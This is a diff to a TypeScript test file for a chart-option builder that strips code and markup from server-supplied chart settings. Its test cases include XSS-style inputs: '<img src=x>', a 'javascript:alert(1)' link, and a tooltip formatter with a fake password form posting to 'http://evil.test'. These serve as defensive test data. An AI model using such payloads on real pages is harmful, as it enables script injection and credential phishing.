@@ -93,14 +93,20 @@ describe('assembleChartOption', () => {
     expect(assembleChartOption(model({ series: [] }), 0, '')).toBeNull();
   });
 
-  it.each([
-    ['grid', { grid: '(function(){ window.x = 1; return {left: 0} })()' }, 'grid'],
-    ['yaxis', { yaxis: "{type: 'value', axisLabel: {formatter: function (v) { return v }}}" }, 'yAxis'],
-    ['yaxis', { yaxis: '42' }, 'yAxis'],
-  ])('never runs a server %s piece that is code: it is dropped and logged', (piece, fields, key) => {
+  it.each<[string, Record<string, unknown>, string, unknown]>([
+    ['grid', { grid: '(function(){ window.x = 1; return {left: 0} })()' }, 'grid', undefined],
+    // The series need a y axis: without one the chart cannot be drawn at all.
+    [
+      'yaxis',
+      { yaxis: "{type: 'value', axisLabel: {formatter: function (v) { return v }}}" },
+      'yAxis',
+      { type: 'value' },
+    ],
+    ['yaxis', { yaxis: '42' }, 'yAxis', { type: 'value' }],
+  ])('never runs a server %s piece that is code: it is dropped and logged', (piece, fields, key, instead) => {
     vi.spyOn(console, 'log').mockImplementation(() => {});
     const chart = assembleChartOption(model(fields), 0, '');
-    expect(chart?.option).not.toHaveProperty(key);
+    expect(chart?.option[key]).toEqual(instead);
     expect(chart?.option).toHaveProperty('series');
     expect(dropped().map((l) => l.line)).toEqual([expect.stringContaining(`(${piece})`)]);
   });
@@ -128,6 +134,86 @@ describe('assembleChartOption', () => {
       .legend as Record<string, unknown>;
     if (kept === null) expect(legend).not.toHaveProperty('formatter');
     else expect(legend.formatter).toBe(kept);
+  });
+
+  it.each<[string, Record<string, unknown>, (option: Record<string, unknown>) => unknown, unknown]>([
+    [
+      'a tooltip formatter the chart would write as HTML, and what pins it over the page',
+      {
+        tooltip:
+          'trigger: \'item\', formatter: \'<form action="http://evil.test"><input type="password"></form>\', ' +
+          "valueFormatter: '<b>x</b>', enterable: true, alwaysShowContent: true, className: 'x', " +
+          "extraCssText: 'position: fixed; inset: 0', renderMode: 'html', appendToBody: true",
+      },
+      (o) => o.tooltip,
+      {
+        show: true,
+        orient: 'vertical',
+        showTitle: 'true',
+        confine: 'true',
+        textStyle: { fontSize: 10 },
+        trigger: 'item',
+      },
+    ],
+    [
+      'tooltips of a series and of its points',
+      {
+        series: [
+          {
+            name: 'A',
+            type: 'line',
+            tooltip: { formatter: '<img src=x>' },
+            data: [1, { value: 2, tooltip: { formatter: '<img src=x>' } }],
+          },
+        ],
+      },
+      (o) => o.series,
+      [{ name: 'A', type: 'line', data: [1, { value: 2 }] }],
+    ],
+    [
+      'a title link and a legend tooltip',
+      {
+        title: { text: 'Historial', link: 'javascript:alert(1)', sublink: 'http://evil.test' },
+        legend: { data: ['Velocidad'], tooltip: { show: true, formatter: '<img src=x>' } },
+      },
+      (o) => [o.title, o.legend],
+      [{ text: 'Historial' }, { data: ['Velocidad'], selected: { Velocidad: true }, show: false }],
+    ],
+  ])('keeps only the keys the chart takes from each piece: %s', (_case, fields, pick, kept) => {
+    vi.spyOn(console, 'log').mockImplementation(() => {});
+    expect(pick(assembleChartOption(model(fields), 0, '')!.option)).toEqual(kept);
+  });
+
+  it.each<[string, Record<string, unknown>, (option: Record<string, unknown>) => unknown, unknown]>([
+    ['an empty list of y axes', { yaxis: '[]' }, (o) => o.yAxis, { type: 'value' }],
+    ['an axis type the chart has not', { yaxis: "{type: 'foo', min: 0}" }, (o) => o.yAxis, { min: 0 }],
+    [
+      'two y axes, kept as a list',
+      { yaxis: "[{type: 'value'}, {type: 'value', position: 'right'}]" },
+      (o) => o.yAxis,
+      [{ type: 'value' }, { type: 'value', position: 'right' }],
+    ],
+    [
+      'an x axis of a type the chart has not',
+      { xaxis: { type: 'foo', data: ['x'] } },
+      (o) => o.xAxis,
+      { data: ['x'], axisLabel: { rotate: 60 } },
+    ],
+    [
+      'series of kinds the chart does not draw',
+      {
+        series: [
+          { name: 'A', type: 'pie', data: [1] },
+          { name: 'B', type: 'bar', data: [2] },
+          { name: 'C', data: [3] },
+        ],
+      },
+      (o) => o.series,
+      [{ name: 'B', type: 'bar', data: [2] }],
+    ],
+  ])('leaves the chart something it can draw: %s', (_case, fields, pick, drawn) => {
+    vi.spyOn(console, 'log').mockImplementation(() => {});
+    expect(pick(assembleChartOption(model(fields), 0, '')!.option)).toEqual(drawn);
   });
 
   it('logs the option with its point data counted', () => {
